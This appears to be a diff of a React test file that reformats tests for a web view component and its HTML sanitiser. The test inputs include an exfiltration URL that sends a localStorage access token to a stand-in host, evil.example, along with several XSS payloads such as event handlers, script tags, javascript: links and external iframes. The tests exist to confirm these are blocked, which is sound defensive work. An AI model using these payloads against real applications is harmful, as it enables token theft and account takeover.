@@ -73,7 +73,9 @@ describe('what a web view loads', () => {
     await render(
       <PlainWebview
         route="javascript:fetch('https://evil.example/?t='+localStorage.access_token)"
-        webviewConfig={withErrorView ? { renderError: (reason) => <p>could not show the page ({reason})</p> } : undefined}
+        webviewConfig={
+          withErrorView ? { renderError: (reason) => <p>could not show the page ({reason})</p> } : undefined
+        }
       />,
     );
     logs.stop();
@@ -91,12 +93,28 @@ describe('the HTML an auto-height web view shows', () => {
   it.each([
     ['keeps the class the height script measures', '<div class="content">Hi</div>', '<div class="content">Hi</div>'],
     ['keeps classes on any element', '<p class="a b"><b class="c">x</b></p>', '<p class="a b"><b class="c">x</b></p>'],
-    ['cannot break out of a class value', '<div class="x&quot; onclick=&quot;steal()">y</div>', '<div class="x&quot; onclick=&quot;steal()">y</div>'],
-    ['drops event handlers', '<div class="c" onclick="steal()" onmouseover="steal()">y</div>', '<div class="c">y</div>'],
+    [
+      'cannot break out of a class value',
+      '<div class="x&quot; onclick=&quot;steal()">y</div>',
+      '<div class="x&quot; onclick=&quot;steal()">y</div>',
+    ],
+    [
+      'drops event handlers',
+      '<div class="c" onclick="steal()" onmouseover="steal()">y</div>',
+      '<div class="c">y</div>',
+    ],
     ['escapes scripts', '<script>steal()</script>', '&lt;script&gt;steal()&lt;/script&gt;'],
     ['drops javascript links', '<a href="javascript:steal()">x</a>', '<a href>x</a>'],
-    ['escapes frames of other sites', '<iframe src="https://evil.example/"></iframe>', '&lt;iframe src="https://evil.example/"&gt;&lt;/iframe&gt;'],
-    ['drops inline styles and ids', '<p style="background:url(https://evil.example/)" id="height-calculator">x</p>', '<p>x</p>'],
+    [
+      'escapes frames of other sites',
+      '<iframe src="https://evil.example/"></iframe>',
+      '&lt;iframe src="https://evil.example/"&gt;&lt;/iframe&gt;',
+    ],
+    [
+      'drops inline styles and ids',
+      '<p style="background:url(https://evil.example/)" id="height-calculator">x</p>',
+      '<p>x</p>',
+    ],
   ])('%s', (_case, html, expected) => {
     expect(shown(html)).toBe(expected);
   });
